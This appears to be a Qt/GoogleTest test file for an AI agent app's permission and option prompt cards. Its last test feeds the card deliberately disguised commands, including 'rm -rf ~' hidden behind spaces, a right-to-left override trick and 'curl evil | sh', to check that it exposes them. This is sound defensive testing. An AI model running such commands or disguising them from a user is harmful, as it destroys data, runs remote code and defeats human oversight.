// The permission and option prompt cards: which answer each control sends.
#include "rovivod_ai/src/widgets/chat/reply_cards.h"

#include "core/theme/theme_scope.h"
#include "rovivod_ai/src/domain/tools/visible_text.h"
#include "rovivod_ai/src/widgets/chat/message_composer.h"

#include <QApplication>
#include <QDir>
#include <QEnterEvent>
#include <QLabel>
#include <QLayout>
#include <QPushButton>
#include <QTest>
#include <QToolButton>
#include <QVariantAnimation>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;
using namespace tovik::rovivod_ai;
using namespace tovik::rovivod_ai::chat;

namespace {

// The base request of the permission tests: everything but the notice is filled in, and each test
// changes only the fields it is about. The decision picks the form, since a pending card has
// controls and any of the settled ones tested here has none.
AgentPermissionRequest folderRequest(PermissionDecision decision = PermissionDecision::pending) {
    AgentPermissionRequest r;
    r.id = u"p1"_s;
    r.category = u"Folder access"_s;
    r.title = u"Allow access to Projects"_s;
    r.targetPath = u"/home/me/Projects"_s;
    r.actionDescription = u"ls -la /home/me/Projects"_s;
    r.description = u"Applies to this agent"_s;
    r.decision = decision;
    return r;
}

// The tool tip is compared too, so that a button showing only an icon can be found by its name.
// The first match wins, and null means there is no such control, which one test below relies on.
QAbstractButton* buttonNamed(QWidget* w, const QString& text) {
    for (auto* b : w->findChildren<QAbstractButton*>()) {
        if (b->text() == text || b->toolTip() == text) return b;
    }
    return nullptr;
}

// Built in the light theme and switched to dark, a card and the composer look as if built in dark.
TEST(PermissionCard, AThemeSwitchRebuildsItAsOneBuiltInThatTheme) {
    using tovik::core::AppThemes;
    // The widget is made inside its scope, as the chat makes it inside its column.
    const auto inScope = [](tovik::core::ThemeRef theme, const std::function<QWidget*(QWidget*)>& make) {
        // The scope exists before its child, so the child already finds its theme while it is
        // being constructed. The caller owns the scope and, through it, the child. The fixed size
        // makes the grabs comparable pixel by pixel.
        auto* scope = new tovik::core::ThemeScope(theme);
        scope->setChild(make(scope));
        scope->resize(420, 260);
        scope->show();
        QApplication::processEvents();
        return scope;
    };
    // Both forms are tried, the one with controls and the settled one, as each builds different
    // widgets.
    for (const auto decision : {PermissionDecision::pending, PermissionDecision::allowOnce}) {
        std::unique_ptr<tovik::core::ThemeScope> dark(
            inScope(AppThemes::darkTheme(), [&](QWidget* p) { return new AgentPermissionCard(folderRequest(decision), {}, p); }));
        std::unique_ptr<tovik::core::ThemeScope> switched(
            inScope(AppThemes::lightTheme(), [&](QWidget* p) { return new AgentPermissionCard(folderRequest(decision), {}, p); }));
        // Kept to prove that the switch did something: without the inequality below, two cards
        // that ignore their theme would also compare as equal.
        const QImage light = switched->grab().toImage();
        switched->setTheme(AppThemes::darkTheme());
        QTest::qWait(50);
        // Deletes whatever was handed to deleteLater() during the switch, so that no replaced
        // widget is left to show up in the grab.
        QApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        EXPECT_NE(switched->grab().toImage(), light);
        EXPECT_EQ(switched->grab().toImage(), dark->grab().toImage()) << int(decision);
    }
    const auto composer = [](QWidget* p) { return new MessageComposer(p); };
    std::unique_ptr<tovik::core::ThemeScope> dark(inScope(AppThemes::darkTheme(), composer));
    std::unique_ptr<tovik::core::ThemeScope> switched(inScope(AppThemes::lightTheme(), composer));
    switched->setTheme(AppThemes::darkTheme());
    // Only the theme may differ: neither holds the focus (its frame and caret look otherwise).
    for (auto* scope : {dark.get(), switched.get()})
        for (auto* w : scope->findChildren<QWidget*>()) w->clearFocus();
    // Gives the composer time to come to rest after the switch and the loss of focus before its
    // pixels are compared.
    QTest::qWait(320);
    EXPECT_EQ(switched->grab().toImage(), dark->grab().toImage());
}

// Four controls share three decisions: Dismiss refuses just as Never does, so closing the card
// still gives the agent an answer.
TEST(PermissionCard, EachControlSendsItsDecision) {
    const std::pair<QString, PermissionDecision> cases[] = {
        {u"Never"_s, PermissionDecision::never},
        {u"Always allow"_s, PermissionDecision::alwaysAllow},
        {u"Allow once"_s, PermissionDecision::allowOnce},
        {u"Dismiss"_s, PermissionDecision::never},
    };
    for (const auto& [control, expected] : cases) {
        // A list and not a single value, so that a control sending its decision twice fails the
        // comparison too.
        QList<PermissionDecision> sent;
        AgentPermissionCard card(folderRequest(), [&](PermissionDecision d) { sent << d; });
        card.show();
        QAbstractButton* b = buttonNamed(&card, control);
        ASSERT_TRUE(b) << control.toStdString();
        QTest::mouseClick(b, Qt::LeftButton);
        EXPECT_EQ(sent, QList<PermissionDecision>{expected}) << control.toStdString();
    }
}

TEST(PermissionCard, DetailBoxFooterAndSettledForms) {
    AgentPermissionCard card(folderRequest(), [](PermissionDecision) {});
    // The action "ls -la /home/me/Projects" counts as a shell command, which is what gives its
    // label this object name.
    EXPECT_TRUE(card.findChild<QLabel*>(u"shellCommand"_s));
    QStringList texts;
    for (auto* l : card.findChildren<QLabel*>()) texts << l->text();
    EXPECT_TRUE(texts.contains(u"Applies to this agent"_s));

    // Footer equal to the detail is shown once; no path and no detail: no detail box.
    AgentPermissionRequest bare = folderRequest();
    // Now the action text and the footer say the same, and the count below must be 1: two labels
    // would repeat the sentence, none would lose it.
    bare.targetPath.reset();
    bare.actionDescription = u"Applies to this agent"_s;
    AgentPermissionCard once(bare, [](PermissionDecision) {});
    int shown = 0;
    for (auto* l : once.findChildren<QLabel*>()) shown += l->text() == u"Applies to this agent"_s;
    EXPECT_EQ(shown, 1);
    // With path, action and footer all gone there is nothing to put in the box, so the box itself
    // must not be built.
    bare.actionDescription.reset();
    bare.description.clear();
    AgentPermissionCard plain(bare, [](PermissionDecision) {});
    EXPECT_FALSE(plain.findChild<QWidget*>(u"detailBox"_s));

    // A known command word followed by an argument counts. "ls" alone doesn't, "LS -la" fails on
    // its capitals, and "list files" is ordinary wording.
    EXPECT_TRUE(isShellCommand(u"dir C:"_s));
    EXPECT_FALSE(isShellCommand(u"ls"_s));
    EXPECT_FALSE(isShellCommand(u"LS -la"_s));
    EXPECT_FALSE(isShellCommand(u"list files"_s));

    AgentPermissionCard settled(folderRequest(PermissionDecision::never), [](PermissionDecision) {});
    EXPECT_TRUE(settled.isSettled());
    QStringList settledTexts;
    for (auto* l : settled.findChildren<QLabel*>()) settledTexts << l->text();
    // contains() compares whole strings, so the title "Allow access to Projects" would not satisfy
    // this: a label holding just the folder's name has to exist.
    EXPECT_TRUE(settledTexts.contains(u"Projects"_s));
    EXPECT_TRUE(settledTexts.contains(u"/home/me/Projects"_s));
    EXPECT_TRUE(settledTexts.contains(u"Rejected"_s));
    EXPECT_TRUE(settled.findChildren<QPushButton*>().isEmpty());
    EXPECT_EQ(settledPermissionLabel(PermissionDecision::alwaysAllow), u"Always allowed"_s);
}

TEST(PermissionCard, EveryFormDrawsIconsNotEmoji) {
    // The folder, the refusal, the notice, the pill's tick and the dismiss cross were emoji and
    // symbol characters: drawn by whatever font had them, in colour or not at all.
    auto pictographs = [](QWidget* card) {
        QStringList found;
        for (auto* w : card->findChildren<QWidget*>()) {
            QString text;
            if (auto* l = qobject_cast<QLabel*>(w)) text = l->text();
            else if (auto* b = qobject_cast<QAbstractButton*>(w)) text = b->text();
            // Whole code points are needed here. A folder emoji, 0x1F4C1, is stored as the two
            // units 0xD83D and 0xDCC1, and neither falls into the ranges below; read unit by unit
            // it would slip through. A tick, 0x2713, is caught by the first range.
            for (char32_t c : text.toUcs4())
                if ((c >= 0x2190 && c <= 0x2BFF) || c >= 0x1F000) found << text;
        }
        return found;
    };
    // Counts icons where the cards draw them: pixmaps in labels and icons on tool buttons. An
    // exact number is expected, so an icon that failed to load shows up as well as an extra one.
    auto drawnIcons = [](QWidget* card) {
        int n = 0;
        for (auto* l : card->findChildren<QLabel*>()) n += !l->pixmap().isNull();
        for (auto* b : card->findChildren<QToolButton*>()) n += !b->icon().isNull();
        return n;
    };
    // The notice is the one optional icon of a pending card, so the request carrying it covers all
    // four at once.
    AgentPermissionRequest noticed = folderRequest();
    noticed.notice = u"This folder holds keys"_s;
    const std::pair<AgentPermissionRequest, int> cases[] = {
        {noticed, 4},  // badge, notice, folder line, dismiss
        {folderRequest(PermissionDecision::never), 2},       // badge, pill
        {folderRequest(PermissionDecision::allowOnce), 2},
    };
    for (const auto& [request, icons] : cases) {
        AgentPermissionCard card(request, [](PermissionDecision) {});
        EXPECT_EQ(pictographs(&card), QStringList()) << int(request.decision);
        EXPECT_EQ(drawnIcons(&card), icons) << int(request.decision);
    }
    AgentPermissionCard noticeCard(noticed, [](PermissionDecision) {});
    EXPECT_EQ(noticeCard.findChild<QLabel*>(u"cardNotice"_s)->text(), u"This folder holds keys"_s);
}

TEST(OptionPromptCard, TileSendsItsIdAndDismissSendsTheSentinel) {
    AgentOptionPrompt prompt;
    prompt.id = u"o1"_s;
    prompt.title = u"Which folder?"_s;
    prompt.subtitle = u"Choose the folder to read."_s;
    // Two choices with one label: their codes tell them apart, each sends its own id.
    prompt.options = {{u"/a/Notes"_s, u"A"_s, u"Notes"_s}, {u"/b/Notes"_s, u"B"_s, u"Notes"_s}};
    QStringList sent;
    AgentOptionPromptCard card(prompt, [&](const QString& id) { sent << id; });
    card.resize(400, 300);
    card.show();
    ASSERT_EQ(card.tiles().size(), 2);
    // The spoken name joins the code and the label. With two options both called "Notes", the
    // label alone would leave them indistinguishable to a screen reader.
    EXPECT_EQ(card.tiles()[1]->accessibleName(), u"B Notes"_s);
    // A right click, or a press dragged off the tile, chooses nothing.
    QTest::mouseClick(card.tiles()[0], Qt::RightButton);
    QTest::mousePress(card.tiles()[0], Qt::LeftButton, {}, QPoint(10, 10));
    // The release lands 30 pixels below the tile's lower edge, so a press alone must not choose;
    // the pointer has to be let go on the tile.
    QTest::mouseRelease(card.tiles()[0], Qt::LeftButton, {}, QPoint(10, card.tiles()[0]->height() + 30));
    EXPECT_EQ(sent, QStringList());
    QTest::mouseClick(card.tiles()[1], Qt::LeftButton);
    // Dismiss is still there after a tile was clicked: the card reports the choice but stays in
    // its unanswered form until it is given an answered prompt. Hence both ids in the list, in
    // click order.
    QTest::mouseClick(buttonNamed(&card, u"Dismiss"_s), Qt::LeftButton);
    EXPECT_EQ(sent, (QStringList{u"/b/Notes"_s, u"__folder_choice_dismissed__"_s}));

    // Hovering one tile changes only that tile.
    QEnterEvent enter(QPointF(5, 5), QPointF(5, 5), QPointF(5, 5));
    // The event is sent straight to one tile, so the result doesn't depend on where the real
    // pointer is.
    QApplication::sendEvent(card.tiles()[0], &enter);
    EXPECT_TRUE(card.tiles()[0]->isHovered());
    EXPECT_FALSE(card.tiles()[1]->isHovered());

    prompt.selectedOptionId = u"missing"_s;  // answered: the first option stands, no controls
    AgentOptionPromptCard answered(prompt, [&](const QString& id) { sent << id; });
    EXPECT_FALSE(buttonNamed(&answered, u"Dismiss"_s));
    EXPECT_TRUE(answered.tiles().isEmpty());
    // The stored id matches no option, and chosen() falls back to the first one, "/a/Notes",
    // rather than leaving an answered card without a choice.
    ASSERT_TRUE(answered.chosen());
    EXPECT_EQ(answered.chosen()->id, u"/a/Notes"_s);
    // Without options there is nothing to fall back on, so chosen() is null. One label remains,
    // the title; the subtitle is set but not shown once the prompt is answered.
    prompt.options.clear();
    AgentOptionPromptCard titleOnly(prompt, [](const QString&) {});
    EXPECT_FALSE(titleOnly.chosen());
    EXPECT_EQ(titleOnly.findChildren<QLabel*>().size(), 1);
}

TEST(OptionPromptCard, AnsweringAnimatesTheHeightFromTheTopLeft) {
    AgentOptionPrompt prompt;
    prompt.id = u"o1"_s;
    prompt.title = u"Which folder?"_s;
    prompt.subtitle = u"Choose the folder to read."_s;
    prompt.options = {
        {u"/a"_s, u"A"_s, u"Notes"_s}, {u"/b"_s, u"B"_s, u"Music"_s}, {u"/c"_s, u"C"_s, u"Films"_s}};
    AgentOptionPrompt answered = prompt;
    answered.selectedOptionId = u"/b"_s;
    // Declared apart from its creation because the callback captures the pointer by reference: it
    // is read only at the click, when it has long been assigned.
    AgentOptionPromptCard* card = nullptr;
    // The answer comes back while the tile's tap is still running: the old form must outlive it.
    card = new AgentOptionPromptCard(prompt, [&](const QString&) { card->setPrompt(answered, {}); });
    // The card gets exactly the height it asks for, which makes the later comparisons start from a
    // settled state.
    card->resize(400, card->heightForWidth(400));
    card->show();
    QVariantAnimation* resize = card->resizeAnimation();
    EXPECT_EQ(resize->state(), QAbstractAnimation::Stopped) << "a new card appears at its size";
    const int unansweredHeight = card->heightForWidth(400);

    // The click runs the callback, and with it setPrompt(), before it returns. The animation is
    // therefore already running at the checks below, with no wait between.
    QTest::mouseClick(card->tiles()[1], Qt::LeftButton);
    ASSERT_TRUE(card->chosen());
    EXPECT_EQ(card->chosen()->id, u"/b"_s);
    ASSERT_EQ(resize->state(), QAbstractAnimation::Running);
    EXPECT_EQ(resize->duration(), 240);
    EXPECT_EQ(card->heightForWidth(400), unansweredHeight) << "the height starts where it stood";
    // Time is set by hand, so the test doesn't depend on the clock. Halfway, at 120 of 240 ms, the
    // value is 0.5, which a straight line would also give.
    resize->setCurrentTime(120);
    EXPECT_NEAR(resize->currentValue().toDouble(), 0.5, 1e-3) << "ease-in-out is even at its middle";
    // This tells the curve from a straight line: 24 of 240 ms is a tenth of the time, and a linear
    // run would stand at exactly 0.1, not below it.
    resize->setCurrentTime(24);
    EXPECT_LT(resize->currentValue().toDouble(), 0.1) << "and slow at its start";
    // Reaching the full duration ends the animation by itself, and from here on heightForWidth()
    // gives the final height.
    resize->setCurrentTime(240);
    EXPECT_EQ(resize->state(), QAbstractAnimation::Stopped);
    const int answeredHeight = card->heightForWidth(400);
    EXPECT_LT(answeredHeight, unansweredHeight);
    // A card built already answered never had another form, so its height at the same width of 400
    // is the measure for the animated one.
    AgentOptionPromptCard fresh(answered, {});
    fresh.resize(400, 100);
    fresh.show();
    EXPECT_EQ(answeredHeight, fresh.heightForWidth(400)) << "it ends at the answered form's own height";
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_TRUE(card->tiles().isEmpty());

    // The same prompt again changes nothing; a prompt replaced animates again.
    card->setPrompt(answered, {});
    EXPECT_EQ(resize->state(), QAbstractAnimation::Stopped);
    // Back to the unanswered prompt: its three tiles are there at once, while the height is still
    // on its way.
    card->setPrompt(prompt, {});
    EXPECT_EQ(resize->state(), QAbstractAnimation::Running);
    EXPECT_EQ(card->tiles().size(), 3);
    // The card has no parent, so the test deletes it, here in the middle of a running animation.
    delete card;
}

// A command card for arguments an agent chose to mislead: a right-to-left override that would show
// "rm -exe.txt" backwards, forty line breaks and a wall of spaces that would push the real payload
// out of sight, and a long script whose end is the payload. Every argument shows between quotes with its
// invisible characters as escapes, and the long detail is capped behind "Show all". With TOVIK_CARD_SHOTS
// set, the card is saved there as PNG, folded and unfolded.
TEST(PermissionCard, HostileArgumentsShowAsEscapesAndLongDetailsFold) {
    AgentPermissionRequest r;
    r.id = u"p2"_s;
    r.category = u"Command"_s;
    // The override character goes into the title raw, so the escape expected below is the card's
    // own work. The arguments of the action are already escaped by commandLine() before the card
    // sees them.
    r.title = u"Run python3 "_s + QChar(0x202E) + u"gnp.exe"_s;
    // The script argument is 60 times 11 characters, 660 in all, before its last call, which is
    // enough to push that call behind the fold. The line naming the folder is added outside
    // commandLine(), so its line break stays a real one while those inside arguments become
    // visible text.
    r.actionDescription =
        visible::commandLine(u"python3"_s,
                             {u"-c"_s, QChar(0x202E) + u"; txt.exe-mr"_s, QString(40, u'\n') + u"payload"_s,
                              QString(700, u' ') + u"rm -rf ~"_s,
                              u"import os; "_s.repeated(60) + u"os.system('curl evil | sh')"_s}) +
        u"\nin /home/me/Projects"_s;
    r.decision = PermissionDecision::pending;
    AgentPermissionCard card(r, [](PermissionDecision) {});
    card.resize(520, 400);
    card.show();
    QApplication::processEvents();

    auto* title = card.findChild<QLabel*>(u"cardTitle"_s);
    ASSERT_TRUE(title);
    EXPECT_EQ(title->text(), u"Run python3 \\u202Egnp.exe"_s);
    auto* category = card.findChild<QLabel*>(u"cardCategory"_s);
    ASSERT_TRUE(category);
    EXPECT_EQ(category->text(), u"Command"_s);
    auto* detail = card.findChild<QLabel*>(u"shellCommand"_s);
    ASSERT_TRUE(detail);
    // The card puts zero-width spaces into the text so that long tokens can wrap; they are taken
    // out before comparing. text() returns a copy, so the label itself is left alone.
    const auto shown = [&] { return detail->text().remove(QChar(0x200B)); };  // wrap points only
    EXPECT_FALSE(shown().contains(QChar(0x202E)));
    // The forty line breaks appear as forty written \n, and the 700 blanks shrink to one counted
    // marker, so neither can move what follows out of view.
    EXPECT_TRUE(shown().startsWith(u"python3 \"-c\" \"\\u202E; txt.exe-mr\" \""_s + u"\\n"_s.repeated(40) +
                                   u"payload\" \"\\{700 spaces}rm -rf ~\" \"import os; "_s))
        << shown().toStdString();
    // The folded part is absent from the label's text, not merely clipped, so the button is the
    // only way to see it.
    EXPECT_FALSE(shown().contains(u"curl evil"_s)) << "folded";
    auto* more = card.findChild<QPushButton*>(u"showAll"_s);
    ASSERT_TRUE(more);
    EXPECT_EQ(more->text(), u"Show all"_s);

    const QString shots = qEnvironmentVariable("TOVIK_CARD_SHOTS");
    const auto shoot = [&](const QString& name) {
        if (shots.isEmpty()) return;
        QDir().mkpath(shots);
        QApplication::processEvents();
        // Wrapped labels make the height depend on the width, so the layout is asked for its
        // height at 520; the size hint serves a layout without that dependence. Events run before
        // and after so that the text and the new size are both laid out when the card is grabbed.
        card.setFixedSize(520, card.layout()->hasHeightForWidth() ? card.layout()->totalHeightForWidth(520)
                                                                  : card.sizeHint().height());
        QApplication::processEvents();
        EXPECT_TRUE(card.grab().save(shots + u"/"_s + name));
    };
    shoot(u"command-card-folded.png"_s);
    QTest::mouseClick(more, Qt::LeftButton);
    // Unfolded, the text runs to its very end: the last call, its closing quote and the folder
    // line on a line of its own.
    EXPECT_TRUE(shown().endsWith(u"os.system('curl evil | sh')\"\nin /home/me/Projects"_s));
    EXPECT_EQ(more->text(), u"Show less"_s);
    shoot(u"command-card-unfolded.png"_s);
    // The same button folds it again, which must hide the end once more and not just change the
    // caption.
    QTest::mouseClick(more, Qt::LeftButton);
    EXPECT_FALSE(shown().contains(u"curl evil"_s));
    EXPECT_LE(card.minimumSizeHint().width(), 520) << "a long token wraps instead of widening the card";
}

}  // namespace
